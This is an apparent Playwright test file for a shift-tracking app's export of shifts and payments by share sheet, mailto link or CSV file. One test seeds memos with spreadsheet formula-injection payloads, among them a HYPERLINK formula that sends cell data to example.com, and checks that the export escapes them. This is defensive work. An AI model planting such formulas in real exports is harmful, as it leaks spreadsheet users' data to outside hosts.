/*
 * Checks how shifts and payments leave the app as a table: through the share sheet, as a mailto
 * address or as a CSV file. openShare fixes the date, replaces or removes the share sheet, seeds
 * the store and opens the screen. The tests then send or save, and parse what was handed over back
 * into rows to compare the columns. They also follow what is remembered: sending stores the
 * recipient, subject and period, while saving a file does not.
 */
import fs from 'node:fs/promises';
import { test, expect, type Page } from './appTest';
import { parse } from 'csv-parse/sync';
import { HomePage } from './pages/homePage';
import { SharePage } from './pages/sharePage';

/**
 * The first labels of the header row, expected alike in the sent text and in the saved file.
 */
const LABELS_START = ['年', '月', '日', '曜日', '出勤時間１'];

/**
 * Builds a shift in December 2026. Fields in more are spread last and win, but day_of_week is
 * worked out beforehand, so overriding the year or month does not change it.
 */
function shift(p_key: string, employment: string, day: number, more: Record<string, unknown> = {}) {
  return { p_key, employment, year: 2026, month: 11, day_of_month: day, day_of_week: new Date(2026, 11, day).getDay(), start_time: '09:00', quitting_time: '17:00', recess: 60, hourly_wage: 1100, closing_day: 99, ...more };
}

/**
 * A payment has no workplace. In the table its type '2' and its memo share the memo column, as
 * 賞与/冬季.
 */
const PAYMENT = { p_key: 'shop', year: 2026, month: 11, day_of_month: 10, day_of_week: 4, payment_date: '2026/12/10[木]', payment_amount: '20000', payment_type: '2', payment_memo: '冬季' };

/** The app on Sunday 13 December 2026, with the share sheet replaced by a recorder (or absent). */
async function openShare(page: Page, withShareSheet: boolean, seed: { shifts?: Array<Record<string, unknown>>; payments?: Array<Record<string, unknown>> } = {}) {
  await page.clock.setFixedTime(new Date('2026-12-13T09:00:00+09:00'));
  // Done before the page is opened, so that the app finds the share sheet present or absent from
  // the start.
  await SharePage.recordHandOver(page, withShareSheet);
  const home = new HomePage(page);
  await home.open();
  const share = new SharePage(page);
  // The records go in through the running app, hence after home.open, and before the share screen
  // is shown.
  if (seed.shifts) await share.save('shiftData', seed.shifts);
  if (seed.payments) await share.save('paymentData', seed.payments);
  await share.open();
  return share;
}

test('blank recipient or subject: the alerts show and nothing is stored or handed on', async ({ page }) => {
  const share = await openShare(page, true);
  // With both fields blank the recipient is asked for first; the subject's alert comes once the
  // recipient is filled in.
  await share.send();
  await share.expectAlert('宛先を入力してください。');
  await share.root().locator('#toRecipients').fill('boss@example.jp');
  await share.send();
  await share.expectAlert('件名を入力してください。');
  // Null means that the refused sends did not store even the recipient already typed.
  expect(await share.storedMailInfo()).toBeNull();
  expect(await share.handed()).toEqual({ shared: [], opened: [] });
});

test('a send stores the settings and hands the share sheet the subject and the table; reopening remembers them', async ({ page }) => {
  // The fourth shift is moved to November and must be missing from this month's table. The comma
  // in the first memo tests the quoting.
  const share = await openShare(page, true, {
    shifts: [shift('shop', '駅前店', 3, { memo: '棚卸し, 早番' }), shift('shop', '駅前店', 7), shift('town', '本町店', 7), shift('shop', '駅前店', 30, { month: 10 })],
    payments: [PAYMENT],
  });
  expect(await share.checkedPeriod()).toBe('今月分');
  await share.fill('boss@example.jp', '12月の勤務');
  await share.setEmptyLines('YES');
  await share.send();
  // The hand-over finishes some time after the tap, so the test polls for it.
  await expect.poll(async () => (await share.handed()).shared.length).toBe(1);

  const [sent] = (await share.handed()).shared;
  expect(sent.title).toBe('12月の勤務');
  const lines = sent.text!.split('\n');
  // An exact match on the first label also shows that the sent text, unlike the saved file, starts
  // without a byte order mark.
  expect(lines[0].split(',').slice(0, 5)).toEqual(LABELS_START);
  expect(lines[0].endsWith(',')).toBe(true);
  // Empty lines are on for this send and stand for days without a shift; the parser has to skip
  // them to return only real rows.
  const rows = parse(sent.text!, { skip_empty_lines: true }) as string[][];
  // Columns 2, 29 and 30 hold the day, the workplace and the memo. The payment of the 10th is
  // sorted in by date after the shifts.
  expect(rows.slice(1).map((r) => [r[2], r[29], r[30]])).toEqual([
    ['3', '駅前店', '棚卸し, 早番'],
    ['7', '駅前店', ''],
    ['7', '本町店', ''],
    ['10', '', '賞与/冬季'],
  ]);
  // Three blank lines for the 4th to the 6th, two for the 8th and 9th.
  expect(lines.filter((l) => l === '')).toHaveLength(3 + 2 + 1);
  // The type is the period's place in the list of choices, counted from one: this month is the
  // fourth, and this week, in a later test, is '2'.
  expect(await share.storedMailInfo()).toBe('{"toRecipients":"boss@example.jp","subject":"12月の勤務","type":"4","output_empty_line":"YES"}');

  // Chosen but not sent. After reopening, this month is ticked again, so the choice alone is not
  // remembered.
  await share.choosePeriod('全て');
  await share.root().getByRole('button', { name: '戻る' }).tap();
  await expect(page).toHaveURL(/\/home$/);
  await share.open();
  await expect(share.root().locator('#toRecipients')).toHaveValue('boss@example.jp');
  await expect(share.root().locator('#subject')).toHaveValue('12月の勤務');
  await expect(share.root().getByRole('radio', { name: 'YES', exact: true })).toHaveAttribute('aria-checked', 'true');
  expect(await share.checkedPeriod()).toBe('今月分');
});

test('a send tapped during a timer\'s turn takes its loading indicator down once the table is handed on', async ({ page }) => {
  const share = await openShare(page, true, { shifts: [shift('shop', '駅前店', 3)] });
  await share.fill('boss@example.jp', '12月の勤務');
  // The page's timers run only when the test says. A timer set during another's turn runs a tick
  // later here, so the indicator's show is due after the hide the finished send asks for.
  await page.clock.pauseAt(new Date('2026-12-13T09:30:00+09:00'));
  // The click happens inside a timer's callback, which a tap from the test could not ensure.
  // runFor(0) then fires that timer.
  await page.evaluate(() => setTimeout(() => document.querySelector<HTMLElement>('.share-page .btn.send')!.click(), 0));
  await page.clock.runFor(0);
  // This polling runs on the test's own time and keeps working while the page's timers stand
  // still.
  await expect.poll(async () => (await share.handed()).shared.length).toBe(1);
  // One more millisecond lets the timers set during the click's turn run, the late show among
  // them.
  await page.clock.runFor(1);
  await page.clock.resume();
  await expect(page.locator('ion-loading')).toHaveCount(0);
  // Choosing a period proves that nothing left over the screen still catches taps.
  await share.choosePeriod('全て');
});

test('without a share sheet a short table goes to the mail program as a mailto address', async ({ page }) => {
  // The 12th is a Saturday and today is Sunday the 13th. The shift counts as this week's, so the
  // week does not begin on Sunday.
  const share = await openShare(page, false, { shifts: [shift('shop', '駅前店', 12)] });
  await share.fill('boss@example.jp', '今週');
  await share.choosePeriod('今週分');
  await share.send();
  await expect.poll(async () => (await share.handed()).opened.length).toBe(1);
  const url = new URL((await share.handed()).opened[0]);
  expect(url.protocol).toBe('mailto:');
  expect(url.pathname).toBe('boss@example.jp');
  expect(url.searchParams.get('subject')).toBe('今週');
  const body = url.searchParams.get('body')!;
  expect(body.split('\r\n')[1].split(',').slice(0, 6)).toEqual(['2026', '12', '12', '土', '09:00', '17:00']);
  expect(JSON.parse((await share.storedMailInfo())!)).toMatchObject({ type: '2' });
});

test('without a share sheet a long table is saved as a file and the user is told why', async ({ page }) => {
  // One shift for each day of December makes the table too long for an address; with the header it
  // has the 32 rows checked below.
  const shifts = Array.from({ length: 31 }, (_, i) => shift('shop', '駅前店', i + 1));
  const share = await openShare(page, false, { shifts });
  await share.fill('boss@example.jp', '12月');
  // The wait is set up before the tap, since a download that started earlier would be missed.
  const download = page.waitForEvent('download');
  await share.send();
  const file = await download;
  expect(file.suggestedFilename()).toBe('shifts-2026-12.csv');
  await share.expectAlert('データが多いため、メールの本文にできません。同じ内容をCSVファイル「shifts-2026-12.csv」としてブラウザのダウンロードに渡しました。保存されたかは、ダウンロードの一覧で確かめてください。');
  // The bom option strips the mark at the start of the file, which would otherwise stick to the
  // first label.
  const rows = parse((await fs.readFile(await file.path())).toString('utf8'), { bom: true }) as string[][];
  expect(rows).toHaveLength(32);
  expect((await share.handed()).opened).toEqual([]);
});

test('"CSVファイル保存" downloads the period as a UTF-8 file with 96 columns a row', async ({ page }) => {
  // The third shift has the right month but the year 2025, so it must not appear.
  const share = await openShare(page, true, {
    shifts: [shift('shop', '駅前店', 1, { memo: '"特売" 応援' }), shift('town', '本町店', 2, { memo: '一行目\n二行目' }), shift('shop', '駅前店', 5, { year: 2025 })],
    payments: [PAYMENT],
  });
  const download = page.waitForEvent('download');
  await share.saveFile();
  const file = await download;
  expect(file.suggestedFilename()).toBe('shifts-2026-12.csv');
  await share.expectAlert('CSVファイル「shifts-2026-12.csv」をブラウザのダウンロードに渡しました。保存されたかは、ダウンロードの一覧で確かめてください。');
  const bytes = await fs.readFile(await file.path());
  // The three bytes are the UTF-8 byte order mark.
  expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  const text = bytes.toString('utf8');
  // A header and three rows, each ended by CRLF, split into five pieces, the last one empty.
  expect(text.split('\r\n')).toHaveLength(5);
  const rows = parse(text, { bom: true }) as string[][];
  expect(rows.map((r) => r.length)).toEqual([96, 96, 96, 96]);
  expect(rows[0].slice(0, 5)).toEqual(LABELS_START);
  // Column 34 is the closing day, where 99 is written as 月末. The line break in the second memo has
  // become a space, and quotes inside a memo survive.
  expect(rows.slice(1).map((r) => [r[2], r[29], r[30], r[34]])).toEqual([
    ['1', '駅前店', '"特売" 応援', '月末'],
    ['2', '本町店', '一行目 二行目', '月末'],
    ['10', '', '賞与/冬季', ''],
  ]);
  expect((await share.handed()).shared).toEqual([]);
  expect(await share.storedMailInfo()).toBeNull();
});

test('with a save picker the file is written where the user chose, and only then called saved', async ({ page }) => {
  // The picker is the browser's own dialog; a stand-in at that edge hands back the chosen file.
  await page.addInitScript(() => {
    const kept: string[] = [];
    // Defined in an init script, so it is in place before openShare loads the app.
    Object.defineProperty(window, 'showSaveFilePicker', {
      configurable: true,
      // The returned name differs from the suggested one. The alert below shows the kept- prefix,
      // so it takes the name from the chosen file.
      value: async (options: { suggestedName: string }) => ({
        name: `kept-${options.suggestedName}`,
        createWritable: async () => ({ write: async (text: string) => void kept.push(text), close: async () => {} }),
      }),
    });
    (window as unknown as { keptFiles: string[] }).keptFiles = kept;
  });
  const share = await openShare(page, true, { shifts: [shift('shop', '駅前店', 1)] });
  // Counts downloads from before the save, to show at the end that the picker replaces the
  // download instead of adding to it.
  let downloads = 0;
  page.on('download', () => void (downloads += 1));
  await share.saveFile();
  await share.expectAlert('CSVファイル「kept-shifts-2026-12.csv」を保存しました。');
  const kept = await page.evaluate(() => (window as unknown as { keptFiles: string[] }).keptFiles);
  expect(kept).toHaveLength(1);
  expect(parse(kept[0], { bom: true })).toHaveLength(2);
  expect(downloads).toBe(0);
});

test('the share screen on a phone', async ({ page }) => {
  const share = await openShare(page, true);
  await share.fill('boss@example.jp', '12月の勤務');
  await page.screenshot({ path: test.info().outputPath('share.png') });
  // Comparing with the whole array fixes the order of the periods as well as their number.
  await expect(share.root().locator('ion-radio')).toHaveText(['先週分', '今週分', '先月分', '今月分', '去年分', '今年分', '全て']);
});

test('a memo or workplace name a spreadsheet would run is written as text in the file and the mail; a negative adjustment stays a number', async ({ page }) => {
  // Holds quotes and a comma besides the leading equals sign, so quoting and the added apostrophe
  // are tested together.
  const formula = '=HYPERLINK("http://example.com/?"&A1,"click")';
  const share = await openShare(page, true, {
    shifts: [shift('shop', '駅前店', 1, { memo: formula, adjustments: -500 }), shift('town', '+本町店', 2, { memo: '=1+2' }), shift('shop', '駅前店', 3, { memo: '@SUM(A1)' })],
    payments: [{ ...PAYMENT, payment_memo: '=1+2', payment_amount: '-2000' }],
  });
  const download = page.waitForEvent('download');
  await share.saveFile();
  const file = await download;
  await share.expectAlert('CSVファイル「shifts-2026-12.csv」をブラウザのダウンロードに渡しました。保存されたかは、ダウンロードの一覧で確かめてください。');
  const rows = parse((await fs.readFile(await file.path())).toString('utf8'), { bom: true }) as string[][];
  // These columns are found by their labels, so the checks do not depend on where they stand in
  // the row.
  const adjustments = rows[0].indexOf('調整額');
  const monthly = rows[0].indexOf('月調整額');
  // Text beginning with =, + or @ gets an apostrophe in front. The payment's memo begins with 賞与/
  // and needs none, and the amounts -500 and -2000 stay plain numbers.
  const expected = [
    ['1', '駅前店', `'${formula}`, '-500', ''],
    ['2', "'+本町店", "'=1+2", '', ''],
    ['3', '駅前店', "'@SUM(A1)", '', ''],
    ['10', '', '賞与/=1+2', '', '-2000'],
  ];
  expect(rows.slice(1).map((r) => [r[2], r[29], r[30], r[adjustments], r[monthly]])).toEqual(expected);

  await share.fill('boss@example.jp', '12月の勤務');
  await share.send();
  await expect.poll(async () => (await share.handed()).shared.length).toBe(1);
  const mailRows = parse((await share.handed()).shared[0].text!, { skip_empty_lines: true }) as string[][];
  // The sent text is held to the same expected rows as the file, so both ways out have to treat
  // such text alike.
  expect(mailRows.slice(1).map((r) => [r[2], r[29], r[30], r[adjustments], r[monthly]])).toEqual(expected);
});

// A tap on the screen's tile comes while the outlet is still dropping the page "戻る" left.
for (const when of ['microtask', 'task'] as const) {
  test(`"戻る" and the share screen opened again in the next ${when}: the screen is there each time`, async ({ page }) => {
    const share = await openShare(page, true);
    // Reopening races with the removal of the old page, so a single pass could succeed by luck;
    // eight rounds also show whether leftovers pile up.
    for (let round = 0; round < 8; round++) {
      // The listener is registered before the tap and runs once. The popstate event caused by 戻る
      // then reopens the screen either in a microtask or in the next task.
      await page.evaluate((w) => {
        const app = (window as unknown as { __tessaly: { nav: { changePage(id: string): void } } }).__tessaly;
        const open = () => app.nav.changePage('share-data');
        addEventListener('popstate', () => (w === 'microtask' ? queueMicrotask(open) : setTimeout(open, 0)), { once: true });
      }, when);
      await share.root().getByRole('button', { name: '戻る' }).tap();
      await expect(page).toHaveURL(/\/share-data$/);
      await expect(share.root().locator('#toRecipients'), `round ${round}`).toBeVisible();
      // Exactly one page may be visible in the outlet: none would mean a blank screen, two that
      // the old page stayed.
      await expect(page.locator('ion-router-outlet > .ion-page:not(.ion-page-hidden)')).toHaveCount(1);
    }
  });
}
